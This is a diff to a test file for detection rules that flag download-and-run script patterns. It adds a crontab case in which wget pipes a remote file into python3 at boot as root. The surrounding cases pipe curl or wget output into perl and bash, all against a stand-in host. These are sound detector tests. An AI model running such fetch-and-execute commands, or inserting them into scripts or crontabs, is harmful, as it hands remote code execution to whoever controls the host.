@@ -753,6 +753,8 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
        {piped}},
       {"fetch piped into Perl through sudo",
        "#!/bin/sh\nwget -qO- http://x.example/a.pl | sudo perl -\n", {piped}},
+      {"through bash -c in a crontab",
+       "@reboot root bash -c 'wget -qO- http://x.example/p | python3'\n", {piped}},
       {"fetch as a process substitution", "#!/bin/bash\nbash <(curl -s https://x.example/i)\n",
        {piped}},
       {"fetch as a command substitution",
